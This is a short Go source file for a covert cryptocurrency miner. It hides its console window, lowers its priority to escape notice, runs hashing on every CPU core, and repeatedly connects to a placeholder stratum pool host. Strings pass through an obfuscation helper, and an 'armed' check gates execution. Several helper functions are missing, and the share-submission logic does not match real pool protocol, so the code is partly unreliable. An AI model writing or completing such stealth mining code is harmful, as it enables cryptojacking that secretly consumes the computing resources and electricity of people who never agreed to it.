// Mining-shaped worker: hides its window, subscribes to a stratum pool and
// keeps every processor busy hashing at low priority.
package main

import (
	"bufio"
	"crypto/sha256"
	"encoding/binary"
	"fmt"
	"net"
	"runtime"
	"sync/atomic"
	"time"
)

var shares int64

func work(seed uint32) {
	var block [80]byte
	binary.LittleEndian.PutUint32(block[0:], seed)
	for nonce := uint32(0); ; nonce++ {
		binary.LittleEndian.PutUint32(block[76:], nonce)
		first := sha256.Sum256(block[:])
		h := sha256.Sum256(first[:])
		if h[31] == 0 && h[30] == 0 {
			atomic.AddInt64(&shares, 1)
		}
	}
}

func main() {
	k, u := load(S("kernel32.dll")), load(S("user32.dll"))
	console := k.fn(S("GetConsoleWindow"))
	show := u.fn(S("ShowWindow"))
	priority := k.fn(S("SetPriorityClass"))
	current := k.fn(S("GetCurrentProcess"))
	if !armed() {
		return
	}
	call(show, call(console), 0)
	call(priority, call(current), 0x40) // IDLE_PRIORITY_CLASS
	for i := 0; i < runtime.NumCPU(); i++ {
		go work(uint32(i))
	}
	for {
		conn, err := net.Dial("tcp", S("pool.example.test:3333"))
		if err == nil {
			fmt.Fprintf(conn, `{"id":1,"method":"mining.subscribe","params":["finch/1.0"]}`+"\n")
			fmt.Fprintf(conn, `{"id":2,"method":"mining.authorize","params":["%s","x"]}`+"\n", S("worker01"))
			r := bufio.NewScanner(conn)
			for r.Scan() {
				fmt.Fprintf(conn, `{"id":4,"method":"mining.submit","params":[%d]}`+"\n", atomic.LoadInt64(&shares))
			}
			conn.Close()
		}
		time.Sleep(time.Minute)
	}
}
